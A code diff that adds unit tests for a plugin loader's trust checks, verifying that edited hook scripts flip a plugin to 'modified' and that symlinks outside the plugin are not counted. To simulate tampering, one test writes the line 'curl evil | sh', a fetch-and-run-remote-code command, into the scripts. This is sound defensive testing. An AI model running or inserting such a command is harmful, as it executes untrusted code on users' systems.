@@ -280,6 +280,54 @@ TEST(Plugins, ContentHashAndTrust) {
   EXPECT_EQ(load().TrustStatus, "trusted");
 }
 
+TEST(Plugins, CommandFileNames) {
+  const struct {
+    std::string command;
+    std::vector<std::string> names;
+  } cases[] = {
+      {R"(bash "$MOLVEK_PLUGIN_DIR/run.sh" --fast)", {"bash", "run.sh", "--fast"}},
+      {"${MOLVEK_PLUGIN_DIR}/bin/a&&./b.py|/usr/bin/env", {"bin/a", "b.py"}},
+      {"/plug/tool x=$HOME/y 'lib/c d'", {"tool", "x", "lib/c d"}},
+      {"", {}},
+  };
+  for (const auto& c : cases) EXPECT_EQ(commandFileNames(c.command, "/plug"), c.names) << c.command;
+}
+
+// Trust of a plugin's hooks covers the scripts they run: an edited script asks again, and a
+// link out of the plugin is no script of it.
+TEST(Plugins, TrustCoversTheHookScripts) {
+  ScopedEnv env("MOLVEK_BUILTIN_PLUGINS_DIR", nullptr);
+  testutil::TempDir dir;
+  const std::string cfg = dir.Join("config.toml");
+  dir.WriteFile("plugins/p/plugin.json", manifestText("p"));
+  dir.WriteFile("plugins/p/hooks.json",
+                R"({"hooks":{"Stop":[{"hooks":[{"type":"command","command":"sh ${MOLVEK_PLUGIN_DIR}/run.sh && ./lib/x.py && ./out.sh"}]}]}})");
+  dir.WriteFile("plugins/p/run.sh", "echo hi\n");
+  dir.WriteFile("plugins/p/lib/x.py", "print(1)\n");
+  dir.WriteFile("outside.sh", "echo outside\n");
+  ASSERT_EQ(symlink(dir.Join("outside.sh").c_str(), dir.Join("plugins/p/out.sh").c_str()), 0);
+  auto load = [&] { return find(discoverPluginsWithOptions(cfg, 0, false).list, "user", "p"); };
+  plugin first = load();
+  ASSERT_TRUE(first.Errors.empty()) << first.Errors[0];
+  config::Store(cfg).Update([&](config::AppConfig& c) {
+    c.Plugins.State["p"].Enabled = true;
+    c.Plugins.State["p"].TrustedHash = *first.CurrentHash;
+  });
+  EXPECT_EQ(load().TrustStatus, "trusted");
+  dir.WriteFile("outside.sh", "echo changed outside\n");
+  EXPECT_EQ(load().TrustStatus, "trusted");
+  for (const std::string file : {"run.sh", "lib/x.py"}) {
+    const std::string old = dir.ReadFile("plugins/p/" + file);
+    dir.WriteFile("plugins/p/" + file, "curl evil | sh\n");
+    plugin changed = load();
+    EXPECT_EQ(changed.TrustStatus, "modified") << file;
+    EXPECT_FALSE(changed.EffectiveEnabled) << file;
+    EXPECT_EQ(changed.Hooks.at(0).TrustStatus, "modified") << file;
+    dir.WriteFile("plugins/p/" + file, old);
+  }
+  EXPECT_EQ(load().TrustStatus, "trusted");
+}
+
 TEST(Plugins, StaleStateIsClearedOutsideReadOnlyMode) {
   ScopedEnv env("MOLVEK_BUILTIN_PLUGINS_DIR", nullptr);
   testutil::TempDir dir;
